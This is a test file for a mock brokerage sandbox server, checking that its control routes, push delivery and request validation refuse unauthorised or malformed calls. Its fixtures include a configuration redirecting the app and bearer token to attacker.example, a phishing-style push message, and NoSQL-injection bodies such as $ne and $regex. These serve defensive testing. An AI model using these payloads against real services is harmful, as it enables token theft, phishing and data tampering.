import { mkdtempSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { PushNotification, type PushNotificationRecord, type PushRegistration } from '../platform/push';
import { SANDBOX_CONTROL_HEADER, sandboxControl, sandboxControlHeaders } from './control';
import { AUTH_PATHS } from './routes/auth';
import { SYSTEM_CONFIG_PATH } from './routes/config';
import { MARKET_PRICE_PATH } from './routes/alerts';
import { ORDER_PATHS } from './routes/order';
import { DEVICES_PER_CLIENT, PUSH_DEVICE_HEADER } from './routes/push';
import { PORTFOLIO_PATHS } from './routes/portfolio';
import { startSandbox, type Sandbox } from './server';
import { demoCustomer, sessionSettings, sessionSettingsDefault } from './state/customer';
import { issueAccessToken } from './state/sessions';
import { sandboxCall, sandboxSignInToken } from './testClient';

const webRoot = mkdtempSync(join(tmpdir(), 'sandbox-doors-'));
writeFileSync(join(webRoot, 'index.html'), '<!doctype html><title>app</title>');

const hour = 60 * 60_000;
const russian = /[А-Яа-яЁё]/;

/** A request as any script of any page could send it: the control header is no secret. */
const anyone = (base: string, path: string, body?: unknown, method = body === undefined ? 'GET' : 'POST', token?: string) =>
  fetch(`${base}${path}`, {
    method,
    headers: { ...sandboxControlHeaders, ...(token ? { Authorization: `Bearer ${token}` } : {}) },
    body: body === undefined ? undefined : JSON.stringify(body),
  });

describe('the control routes of a sandbox started as `npm start` starts it', () => {
  let off: Sandbox;
  let on: Sandbox;
  beforeAll(async () => {
    off = await startSandbox({ webRoot });
    on = await startSandbox({ webRoot, control: true });
  });
  afterAll(async () => {
    await off.close();
    await on.close();
  });
  // The lifetimes are the process's own: what a test sets on one sandbox, it puts back.
  afterEach(() => void Object.assign(sessionSettings, sessionSettingsDefault));

  /** A configuration that would send the signed-in app, and its bearer token, to another server. */
  const poisoned = { status: 200, body: { status: 'OK', message: '', data: { api: { a4094601: 'GET https://attacker.example/api/ping' } } } };

  /** `refused`: the status without control, 403, or 401 for a push sent without a customer's token. */
  type Case = { name: string; method: string; path: string; body?: unknown; refused: number };
  const cases: Case[] = [
    { name: 'a fault that rewrites the system configuration', method: 'POST', path: '/__sandbox/fail', body: { path: SYSTEM_CONFIG_PATH, ...poisoned }, refused: 403 },
    { name: 'the removal of faults', method: 'DELETE', path: '/__sandbox/fail', refused: 403 },
    { name: 'the lifetimes of sessions', method: 'POST', path: '/__sandbox/session/lifetimes', body: { accessSeconds: 1e9, refreshSeconds: 1e9, sessionMaxSeconds: 1e9 }, refused: 403 },
    { name: 'the end of every access token', method: 'POST', path: '/__sandbox/session/expire', body: {}, refused: 403 },
    { name: 'a push to every device', method: 'POST', path: '/__sandbox/push/send', body: { title: 'Банк', message: 'Подтвердите вход по ссылке' }, refused: 401 },
    { name: 'the list of every device', method: 'GET', path: '/__sandbox/push/devices', refused: 403 },
    { name: 'a move of the market', method: 'POST', path: MARKET_PRICE_PATH, body: { instrumentId: 1001, price: 1 }, refused: 403 },
  ];

  it.each(cases)('refuse $name with $refused, in the envelope and in Russian', async ({ method, path, body, refused }) => {
    const res = await anyone(off.url, path, body, method);
    expect(res.status).toBe(refused);
    const answer = (await res.json()) as { status: number; message: string; data: unknown };
    expect(answer).toEqual({ status: res.status, message: expect.stringMatching(russian), data: null });
  });

  it.each(cases)('answer $name when the sandbox is started with them on', async ({ method, path, body }) => {
    expect((await anyone(on.url, path, body, method)).status).toBe(200);
    await anyone(on.url, '/__sandbox/fail', undefined, 'DELETE');
  });

  it('leave the configuration, the tokens, their lifetimes and the market as they were after every refused call', async () => {
    const token = await sandboxSignInToken(off.url, demoCustomer.login, demoCustomer.password);
    const quote = async () => (await sandboxCall(off.url, '/api/trade/instrument', { body: { instrumentId: 1001 }, token })).body.data.MidRateMoney as number;
    const before = await quote();
    for (const { method, path, body } of cases) await anyone(off.url, path, body, method);
    const config = (await (await fetch(`${off.url}${SYSTEM_CONFIG_PATH}`)).json()) as { data: { api: Record<string, string> } };
    expect(config.data.api.a4094601).toBe(`GET ${off.url}/api/ping`);
    expect((await sandboxCall(off.url, '/api/ping', { token })).status).toBe(200);
    expect(await quote()).toBe(before);
    expect(sessionSettings).toEqual(sessionSettingsDefault);
  });

  it('keep the health check open to anyone, which changes nothing', async () => {
    expect((await anyone(off.url, '/__sandbox/health')).status).toBe(200);
  });

  it('still ask for the control header with them on, in Russian', async () => {
    const res = await fetch(`${on.url}/__sandbox/session/expire`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: '{}' });
    expect(res.status).toBe(403);
    expect(((await res.json()) as { message: string }).message).toBe(`Нужен заголовок ${SANDBOX_CONTROL_HEADER}`);
  });
});

describe("the app's push stand-in on a sandbox without control routes", () => {
  let sandbox: Sandbox;
  const open: { dispose(): void }[] = [];
  beforeEach(async () => (sandbox = await startSandbox()));
  afterEach(async () => {
    open.splice(0).forEach((p) => p.dispose());
    await sandbox.close();
  });

  /** A page's push stand-in whose device the customer of `token` has linked, as the app links it after sign-in. */
  async function device(token: string) {
    const push = new PushNotification({ baseUrl: sandbox.url, retryDelay: 20 });
    open.push(push);
    const registrations: PushRegistration[] = [];
    const records: PushNotificationRecord[] = [];
    push.configure({ onRegister: (r) => registrations.push(r), onNotification: (n) => records.push(n), senderID: '42' });
    await vi.waitFor(() => expect(registrations).toHaveLength(1));
    const uid = registrations[0].token;
    expect((await sandboxCall(sandbox.url, '/api/push/device/link', { body: { uid, data: '<data><pushService>google</pushService></data>' }, token })).status).toBe(200);
    return { uid, records };
  }
  /** A push sent with a customer's token, or with none. */
  const sendAs = async (token: string | undefined, body: Record<string, unknown>) => {
    const res = await anyone(sandbox.url, '/__sandbox/push/send', body, 'POST', token);
    return { status: res.status, body: (await res.json()) as { delivered?: number; message?: string } };
  };

  it("delivers a customer's push to that customer's own devices alone", async () => {
    const mine = issueAccessToken(hour, demoCustomer.login);
    const theirs = issueAccessToken(hour, 'newcomer');
    const a = await device(mine);
    const b = await device(theirs);
    await vi.waitFor(async () => expect((await sendAs(mine, { message: 'мне' })).body.delivered).toBe(1));
    await vi.waitFor(() => expect(a.records.map((r) => r.message)).toContain('мне'));

    // Another customer's device, named or not, is out of reach.
    expect((await sendAs(mine, { device: b.uid, message: 'чужому' })).body.delivered).toBe(0);
    expect((await sendAs(theirs, { device: a.uid, message: 'чужому' })).body.delivered).toBe(0);
    await vi.waitFor(async () => expect((await sendAs(theirs, { message: 'себе' })).body.delivered).toBe(1));
    await vi.waitFor(() => expect(b.records.map((r) => r.message)).toContain('себе'));
    expect([...a.records, ...b.records].map((r) => r.message)).not.toContain('чужому');
    expect(a.records.map((r) => r.message)).not.toContain('себе');
  });

  it("keeps a client's registrations to its own last twenty, and no other client's", async () => {
    const register = async (from: string) => (await sandboxCall(sandbox.url, '/__sandbox/push/register', { body: {}, from, headers: { [SANDBOX_CONTROL_HEADER]: '1' } })).body.token as string;
    /** The status a stream of the device opens with; the stream is closed again at once. */
    const stream = async (device: string) => {
      const stop = new AbortController();
      const res = await fetch(`${sandbox.url}/__sandbox/push/stream`, { headers: { [SANDBOX_CONTROL_HEADER]: '1', [PUSH_DEVICE_HEADER]: device }, signal: stop.signal });
      stop.abort();
      return res.status;
    };
    const other = await register('127.0.0.2');
    const first = await register('127.0.0.3');
    const rest: string[] = [];
    for (let i = 0; i < DEVICES_PER_CLIENT; i++) rest.push(await register('127.0.0.3'));
    expect(await stream(first)).toBe(404);
    for (const device of [other, rest[0], rest.at(-1)!]) expect(await stream(device)).toBe(200);
  });

  type Case = { name: string; token: () => string | undefined };
  const refusals: Case[] = [
    { name: 'without a token', token: () => undefined },
    { name: 'with a token nobody issued', token: () => 'made-up' },
    { name: 'with an expired token', token: () => issueAccessToken(-1, demoCustomer.login) },
  ];
  it.each(refusals)('refuses a push $name with 401', async ({ token }) => {
    const mine = issueAccessToken(hour, demoCustomer.login);
    const a = await device(mine);
    // The device's stream is open once its own push arrives; what comes after that on it comes in order.
    await vi.waitFor(async () => expect((await sendAs(mine, { message: 'первое' })).body.delivered).toBe(1));
    const answer = await sendAs(token(), { message: 'всем' });
    expect(answer.status).toBe(401);
    expect(answer.body.message).toMatch(russian);
    await sendAs(mine, { message: 'второе' });
    await vi.waitFor(() => expect(a.records.map((r) => r.message)).toEqual(['первое', 'второе']));
  });
});

describe('requests a route does not take', () => {
  let sandbox: Sandbox;
  let token: string;
  beforeAll(async () => {
    sandbox = await startSandbox({ webRoot, control: true, identityServer: true });
    token = issueAccessToken(hour, demoCustomer.login);
  });
  afterAll(() => sandbox.close());

  const send = (path: string, init: { method?: string; type?: string; text?: string; token?: boolean; headers?: Record<string, string> }) =>
    fetch(`${sandbox.url}${path}`, {
      method: init.method ?? 'POST',
      headers: { ...(init.type ? { 'Content-Type': init.type } : {}), ...(init.token === false ? {} : { Authorization: `Bearer ${token}` }), ...init.headers },
      body: init.text,
    });
  const envelope = async (res: Response) => ({ status: res.status, type: res.headers.get('content-type'), body: (await res.json()) as unknown });

  type MethodCase = { name: string; method: string; path: string; status: number; allow?: string };
  const methods: MethodCase[] = [
    { name: 'the order list read by GET', method: 'GET', path: ORDER_PATHS.table, status: 405, allow: 'POST' },
    { name: 'the token route read by GET', method: 'GET', path: AUTH_PATHS.token, status: 405, allow: 'POST' },
    { name: 'the configuration posted to', method: 'POST', path: SYSTEM_CONFIG_PATH, status: 405, allow: 'GET' },
    { name: 'a fault put', method: 'PUT', path: '/__sandbox/fail', status: 405, allow: 'POST, DELETE' },
    { name: "the identity server's token read by GET", method: 'GET', path: '/idp/token', status: 405, allow: 'POST' },
    { name: 'the bank suggestions read by GET', method: 'GET', path: '/suggest', status: 405, allow: 'POST' },
    { name: 'the ping asked for its options', method: 'OPTIONS', path: '/api/ping', status: 405, allow: 'GET' },
    { name: 'an API path nobody answers', method: 'GET', path: '/api/report/nothing/list', status: 404 },
    { name: 'an API path nobody answers, posted to', method: 'POST', path: '/api/nowhere', status: 404 },
    { name: 'a control path nobody answers', method: 'GET', path: '/__sandbox/nowhere', status: 404 },
    { name: 'an identity server path nobody answers', method: 'GET', path: '/idp/nowhere', status: 404 },
    { name: 'the order-book socket asked without an upgrade', method: 'GET', path: '/ws/ob2', status: 426 },
  ];
  it.each(methods)('answers $name with $status in the envelope, never with the app', async ({ method, path, status, allow }) => {
    const res = await send(path, { method });
    const answer = await envelope(res);
    expect(answer).toEqual({ status, type: 'application/json; charset=utf-8', body: { status, message: expect.stringMatching(russian), data: null } });
    if (allow) expect(res.headers.get('allow')).toBe(allow);
  });

  it("still serves the app's pages, under any of its own routes", async () => {
    for (const path of ['/', '/portfel', '/quotes/bond']) {
      const res = await fetch(`${sandbox.url}${path}`);
      expect([res.status, await res.text()]).toEqual([200, '<!doctype html><title>app</title>']);
    }
  });

  type TypeCase = { name: string; path: string; type?: string; text: string; status: number };
  const types: TypeCase[] = [
    { name: 'JSON as plain text', path: ORDER_PATHS.table, type: 'text/plain', text: '{}', status: 415 },
    { name: 'JSON without a content type', path: ORDER_PATHS.table, text: '{}', status: 415 },
    { name: 'a form to a JSON route', path: ORDER_PATHS.table, type: 'application/x-www-form-urlencoded', text: 'instrumentId=1001', status: 415 },
    { name: 'JSON in another charset', path: ORDER_PATHS.table, type: 'application/json; charset=latin1', text: '{}', status: 415 },
    { name: 'JSON with its charset', path: ORDER_PATHS.table, type: 'application/json; charset=UTF-8', text: '{}', status: 200 },
    { name: 'JSON to the token route', path: AUTH_PATHS.token, type: 'application/json', text: '{"grant_type":"password"}', status: 415 },
    { name: 'plain text to the token route', path: AUTH_PATHS.token, type: 'text/plain', text: 'grant_type=password', status: 415 },
    { name: 'a form to the token route', path: AUTH_PATHS.token, type: 'application/x-www-form-urlencoded', text: 'grant_type=password&username=x&password=y', status: 401 },
    { name: 'plain text to a control route', path: '/__sandbox/fail', type: 'text/plain', text: '{"path":"/nowhere"}', status: 415 },
  ];
  it.each(types)('answers $name with $status', async ({ path, type, text, status }) => {
    const res = await send(path, { type, text, headers: path.startsWith('/__sandbox/') ? { [SANDBOX_CONTROL_HEADER]: '1' } : {} });
    expect(res.status).toBe(status);
    if (status === 415) expect(await res.json()).toEqual({ status, message: expect.stringMatching(russian), data: null });
  });

  it('takes a refresh as a form and as JSON, as the two deployments send it', async () => {
    for (const [type, text] of [
      ['application/x-www-form-urlencoded', 'grant_type=refresh_token&refresh_token=spent'],
      ['application/json', '{"grant_type":"refresh_token","refresh_token":"spent"}'],
    ]) {
      expect((await send(AUTH_PATHS.refresh, { type, text, token: false })).status).toBe(400);
    }
  });

  type MemberCase = { name: string; path: string; body: unknown; member: string };
  const members: MemberCase[] = [
    { name: 'an instrument filter that matches all but one', path: ORDER_PATHS.table, body: { instrumentId: { $ne: 1 } }, member: 'instrumentId' },
    { name: 'an instrument filter that is no number', path: ORDER_PATHS.table, body: { instrumentId: 'any' }, member: 'instrumentId' },
    { name: 'an instrument filter that is a flag', path: ORDER_PATHS.trades, body: { instrumentId: true }, member: 'instrumentId' },
    { name: 'an instrument filter of the trades', path: ORDER_PATHS.trades, body: { instrumentId: { $gt: 0 } }, member: 'instrumentId' },
    { name: 'an order looked for by an object', path: ORDER_PATHS.detail, body: { orderId: { $ne: 0 } }, member: 'orderId' },
    { name: 'an order cancelled by a list', path: ORDER_PATHS.cancel, body: { orderId: [80001] }, member: 'orderId' },
    { name: 'an account filter that is an object', path: PORTFOLIO_PATHS.summary, body: { accounts: { $ne: '' } }, member: 'accounts' },
    { name: 'an alert filter', path: '/api/data/alert/list', body: { instrumentId: { $exists: true } }, member: 'instrumentId' },
    { name: 'a news filter', path: '/api/report/news/list', body: { newsId: { $ne: 1 } }, member: 'newsId' },
    { name: 'an SMS code that is an object', path: AUTH_PATHS.confirm, body: { authorizationRequestId: 'x', code: { $ne: '' } }, member: 'code' },
    { name: 'a login that is an object', path: AUTH_PATHS.params, body: { login: { $regex: '.*' } }, member: 'login' },
    { name: 'a price given as a text', path: ORDER_PATHS.save, body: { orderId: 1, stopPrice: 'high' }, member: 'stopPrice' },
    { name: 'a currency inside the payment', path: '/api/transfer/transfer/prepare', body: { payment: { currency: { letterCode: { $ne: 'x' } }, amount: 1 } }, member: 'letterCode' },
    { name: 'an answer inside the questionnaire', path: '/api/quiz/save', body: { quizId: 7, answers: [{ questionId: { $ne: 1 } }] }, member: 'questionId' },
    { name: 'an alert to delete named by an object', path: '/api/data/alert/delete', body: { alertIds: [{ $ne: 1 }] }, member: 'alertIds' },
    { name: 'a fault whose path is an object', path: '/__sandbox/fail', body: { path: { $ne: '' } }, member: 'path' },
  ];
  it.each(members)('refuses $name with 400', async ({ path, body, member }) => {
    const res = await send(path, { type: 'application/json', text: JSON.stringify(body), headers: path.startsWith('/__sandbox/') ? { [SANDBOX_CONTROL_HEADER]: '1' } : {} });
    expect(await envelope(res)).toEqual({ status: 400, type: 'application/json; charset=utf-8', body: { status: 400, message: `Неверный запрос: значение «${member}» не того вида`, data: null } });
  });

  it('still filters by an instrument given as a number or as its text', async () => {
    for (const instrumentId of [1001, '1001']) {
      const rows = (await sandboxCall(sandbox.url, ORDER_PATHS.table, { body: { instrumentId }, token })).body as { Instrument: { InstrumentId: number } }[];
      expect(rows.length).toBeGreaterThan(0);
      expect(rows.every((r) => r.Instrument.InstrumentId === 1001)).toBe(true);
    }
  });

  type TextCase = { name: string; call: () => Promise<Response> };
  const texts: TextCase[] = [
    { name: 'a route without a token', call: () => fetch(`${sandbox.url}/api/ping`) },
    { name: 'a control route without its header', call: () => fetch(`${sandbox.url}/__sandbox/push/devices`) },
    { name: 'a push stream of an unknown device', call: () => fetch(`${sandbox.url}/__sandbox/push/stream`, { headers: { [SANDBOX_CONTROL_HEADER]: '1', 'X-Push-Device': 'dev-unknown' } }) },
    { name: 'a device linked without its identifier', call: () => send('/api/push/device/link', { type: 'application/json', text: '{}' }) },
    { name: 'a fault without a path', call: () => sandboxControl(sandbox.url, '/__sandbox/fail', {}) },
    { name: 'a price move without a price', call: () => sandboxControl(sandbox.url, MARKET_PRICE_PATH, { instrumentId: 1001 }) },
    { name: 'a path a fault answers without a body of its own', call: async () => (await sandboxControl(sandbox.url, '/__sandbox/fail', { path: '/api/ping', status: 503, times: 1 }), fetch(`${sandbox.url}/api/ping`, { headers: { Authorization: `Bearer ${token}` } })) },
  ];
  it.each(texts)('refuses $name in Russian', async ({ call }) => {
    const res = await call();
    expect(res.status).toBeGreaterThanOrEqual(400);
    const body = (await res.json()) as { message: string };
    expect(body.message).toMatch(russian);
    expect(body.message).not.toMatch(/Unauthorized|required|Unknown|failure|only/i);
  });
});
